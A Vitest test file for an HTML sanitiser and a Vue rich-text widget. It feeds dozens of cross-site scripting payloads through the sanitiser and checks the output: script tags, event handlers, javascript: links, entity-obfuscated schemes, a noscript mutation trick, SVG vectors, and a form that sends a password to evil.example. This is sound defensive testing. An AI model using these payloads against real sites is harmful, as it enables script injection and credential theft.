// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import { cleanStyle, sanitizeHtml } from '@/utils/sanitize'
import RichText from '@/components/richText/richText.vue'
import { config } from '@/config'

/** Parses the sanitised text so that checks look at elements, not spelling. */
function parse(html: string): HTMLElement {
  // Setting the sanitised text as innerHTML builds real elements from it, so a different quote
  // style or attribute order can't make a check fail. The box itself is not among the elements
  // that querySelectorAll('*') visits later.
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

/** Everything in the result that could run code or take the user elsewhere. */
function dangers(box: HTMLElement): string[] {
  // Findings are collected as short texts such as "<script>" or "img@onerror", so a failed
  // comparison with an empty list names the element and attribute at once.
  const found: string[] = []
  for (const el of box.querySelectorAll('*')) {
    // HTML elements report their tag name in upper case and SVG elements in their own case;
    // lower-casing lets one list match both.
    const tag = el.tagName.toLowerCase()
    if (
      [
        'script',
        'style',
        'form',
        'base',
        'meta',
        'link',
        'iframe',
        'object',
        'embed',
        'input',
        'button',
        'svg',
        'math',
        'template',
        'textarea',
      ].includes(tag)
    )
      found.push(`<${tag}>`)
    for (const attr of el.attributes) {
      // Handlers are matched by their "on" prefix rather than by a list of names. class and id
      // count too, because text that carries them could pick up the app's own styles, as the
      // van-overlay case shows.
      if (/^on/i.test(attr.name) || attr.name === 'class' || attr.name === 'id') found.push(`${tag}@${attr.name}`)
      if (['href', 'src', 'action', 'formaction', 'xlink:href', 'background', 'poster'].includes(attr.name)) {
        // Links may use web, phone or mail schemes, while the other attributes need a full web
        // address or a base64 raster picture. A relative address matches neither pattern, so
        // href="/pages/index/index" is reported, and so is a data:image/svg+xml source.
        const ok =
          attr.name === 'href' ? /^(https?:|tel:|mailto:)/i : /^(https?:\/\/|data:image\/(png|jpe?g|gif|webp);base64,)/i
        // Blanks around the value are dropped first because browsers ignore them too; without the
        // trim, a good address with a leading blank would be reported.
        if (!ok.test(attr.value.trim())) found.push(`${tag}@${attr.name}=${attr.value}`)
      }
      if (attr.name === 'style' && /url\(|expression|position|javascript/i.test(attr.value))
        found.push(`${tag}@style=${attr.value}`)
    }
  }
  return found
}

describe('server HTML sanitiser', () => {
  // Each row holds a name and the markup to sanitise. The row with entities matters because
  // "jav&#x09;ascript:" becomes a tab inside the scheme once parsed, and URL parsers remove tabs,
  // so a search of the raw text for "javascript:" would miss it.
  it.each([
    ['script element', '<p>协议</p><script>alert(1)</script>'],
    ['script with odd case', '<ScRiPt src="https://evil.example/x.js"></ScRiPt>正文'],
    ['event handler on an image', '<img src="https://cdn.example.com/a.png" onerror="alert(1)">'],
    ['event handler on text', '<p onclick="steal()" onmouseover="x()">点我</p>'],
    ['javascript link', '<a href="javascript:alert(document.cookie)">查看详情</a>'],
    ['javascript link with entities and blanks', '<a href=" jav&#x09;ascript:alert(1)">链接</a>'],
    [
      'vbscript and data links',
      '<a href="vbscript:msgbox(1)">a</a><a href="data:text/html,<script>alert(1)</script>">b</a>',
    ],
    ['relative and file links', '<a href="/pages/index/index">站内</a><a href="file:///etc/passwd">文件</a>'],
    ['style element', '<style>body{display:none}</style><p>正文</p><div><style>.page-frame{opacity:0}</style></div>'],
    [
      'form with controls',
      '<form action="https://evil.example/collect"><input name="pwd"><button>提交</button></form>',
    ],
    ['base element', '<base href="https://evil.example/"><a href="https://ok.example/">a</a>'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
    ['stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
    [
      'iframe, object and embed',
      '<iframe src="https://evil.example"></iframe><object data="x.swf"></object><embed src="x.swf">',
    ],
    ['svg with script', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
    ['svg image onload', '<svg><image href="x" onload="alert(1)"/></svg>'],
    ['math with link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>'],
    ['mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
    ['template content', '<template><img src=x onerror=alert(1)></template>'],
    ['image with script source', '<img src="javascript:alert(1)"><img src="data:image/svg+xml;base64,PHN2Zz4=">'],
    [
      'inline style that overlays the app',
      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:url(https://evil.example/x.png)">领奖</div>',
    ],
    ['css expression', '<p style="width: expression(alert(1))">旧浏览器</p>'],
    [
      'srcset and ping',
      '<img src="https://cdn.example.com/a.png" srcset="https://evil.example/b.png 2x"><a href="https://ok.example" ping="https://evil.example/log">a</a>',
    ],
    ['form action on a button outside a form', '<button formaction="javascript:alert(1)">按钮</button>'],
    [
      "the app's own classes that cover the screen",
      '<div class="van-overlay"></div><div class="van-popup van-popup--center" id="app">领取红包</div>',
    ],
    ['unclosed attribute trick', '<img src="https://cdn.example.com/a.png"/onerror=alert(1)//'],
  ])('%s leaves nothing dangerous', (_name, html) => {
    // An empty list is also what a sanitiser that throws everything away would produce, so the
    // following tests check what has to stay.
    expect(dangers(parse(html))).toEqual([])
  })

  it('keeps headings, lists, bold, tables, pictures, Chinese text and emoji', () => {
    const html = [
      '<h2>第一条 总则</h2>',
      '<p>欢迎使用<strong>礼尚往来</strong>记账服务 🎉🧧，请<em>仔细阅读</em>。</p>',
      '<ol><li>账户注册</li><li>隐私保护</li></ol>',
      '<ul><li><b>重要</b>条款</li></ul>',
      '<table><tr><td>项目</td><td>说明</td></tr></table>',
      '<img src="https://cdn.example.com/banner.png" alt="横幅">',
      '<blockquote>引用</blockquote><br><span>结束</span>',
    ].join('')
    const box = parse(html)
    expect(box.querySelector('h2')?.textContent).toBe('第一条 总则')
    expect(box.querySelector('strong')?.textContent).toBe('礼尚往来')
    expect(box.querySelector('em')?.textContent).toBe('仔细阅读')
    expect(box.querySelectorAll('ol li')).toHaveLength(2)
    expect(box.querySelector('ul b')?.textContent).toBe('重要')
    // Cells are counted instead of comparing markup, because the HTML parser adds a tbody that the
    // source text does not have.
    expect(box.querySelectorAll('td')).toHaveLength(2)
    expect(box.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example.com/banner.png')
    expect(box.querySelector('img')?.getAttribute('alt')).toBe('横幅')
    // Both emoji lie outside the basic plane and take two UTF-16 units each, so a filter that
    // works unit by unit would break them.
    expect(box.textContent).toContain('🎉🧧')
    expect(box.querySelector('blockquote')).not.toBeNull()
  })

  // Server uploads get the configured base address, with exactly one slash in between whether or
  // not the path starts with one. The last row shows that a leading slash alone is not enough:
  // "/static/img/noa.png" loses its source, unlike the paths under profile/.
  it.each([
    ['/profile/upload/notice.png', `${config.baseUrl}/profile/upload/notice.png`],
    ['profile/upload/notice.png', `${config.baseUrl}/profile/upload/notice.png`],
    ['  https://cdn.example.com/a.png ', 'https://cdn.example.com/a.png'],
    ['data:image/png;base64,iVBORw0KGgo=', 'data:image/png;base64,iVBORw0KGgo='],
    ['javascript:alert(1)', null],
    ['data:image/svg+xml;base64,PHN2Zz4=', null],
    ['file:///sdcard/a.png', null],
    ['/static/img/noa.png', null],
  ])('a picture at %j loads from %j', (src, loaded) => {
    const img = parse(`<p>图<img src="${src}" alt="图"></p>`).querySelector('img')
    // A removed picture and a picture without src both end up as null here, so the rows do not
    // depend on which of the two the sanitiser chooses.
    expect(img?.getAttribute('src') ?? null).toBe(loaded)
  })

  // The refused rows have no accepted scheme: "#top" and "//evil.example/x" have none at all, and
  // the latter would take over the scheme of the page it is shown in.
  it.each([
    ['https://www.example.com/a?b=1', true],
    ['http://example.com', true],
    ['tel:4008001234', true],
    ['mailto:kefu@example.com', true],
    ['ftp://example.com/x', false],
    ['#top', false],
    ['//evil.example/x', false],
  ])('a link to %s survives: %s', (href, kept) => {
    const a = parse(`<a href="${href}">链接</a>`).querySelector('a')
    // The words of a refused link must remain readable; only its href goes.
    expect(a?.textContent).toBe('链接')
    expect(a?.hasAttribute('href')).toBe(kept)
  })

  it('opens web links outside the app without telling them where they came from', () => {
    const a = parse('<a href="https://example.com" target="_self" rel="opener">官网</a>').querySelector('a')!
    // The values written in the text, _self and opener, are replaced rather than kept, so the
    // author of the text can't choose how a web link opens.
    expect(a.getAttribute('target')).toBe('_blank')
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
    const tel = parse('<a href="tel:10086" target="_top">客服</a>').querySelector('a')!
    // A phone link opens no page, so its own _top is removed and no new target is set.
    expect(tel.hasAttribute('target')).toBe(false)
  })

  it('keeps safe inline formatting and drops the rest of a style', () => {
    // The result is rebuilt from the accepted declarations, joined by "; " and without a closing
    // semicolon. That is why "text-align:center" comes back with a blank after the colon.
    expect(cleanStyle('color: #c93544; position: absolute; text-align:center; background-image: url(x)')).toBe(
      'color: #c93544; text-align: center',
    )
    const p = parse('<p style="text-align:center;font-weight:bold;z-index:9999">居中</p>').querySelector('p')!
    expect(p.getAttribute('style')).toBe('text-align: center; font-weight: bold')
    const bare = parse('<p style="position:fixed">x</p>').querySelector('p')!
    // When no declaration survives, the attribute itself has to go instead of staying behind
    // empty.
    expect(bare.hasAttribute('style')).toBe(false)
  })

  // Values that are not text must give an empty string rather than throw or be turned into words,
  // so 42 does not show up as "42".
  it.each([[undefined], [null], [42], [{ html: '<b>x</b>' }], ['']])('gives an empty text for %j', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })

  it('renders only the sanitised text in the widget', async () => {
    const wrapper = mount(RichText, { props: { html: '<p>第一条<img src=x onerror="window.__hit=1"></p>' } })
    expect(wrapper.find('.rich-text p').text()).toBe('第一条')
    expect(wrapper.html()).not.toContain('onerror')
    // Changing the prop after mounting proves that later texts pass through the sanitiser as well,
    // not just the first one. The await lets Vue render again before the checks.
    await wrapper.setProps({ html: '<h3>隐私</h3><script>window.__hit=2</script>' })
    expect(wrapper.find('h3').text()).toBe('隐私')
    expect(wrapper.find('script').exists()).toBe(false)
    // Both texts try to set this flag, one from an image handler and one from a script, so it
    // stays undefined only if neither has run.
    expect((window as { __hit?: number }).__hit).toBeUndefined()
  })
})
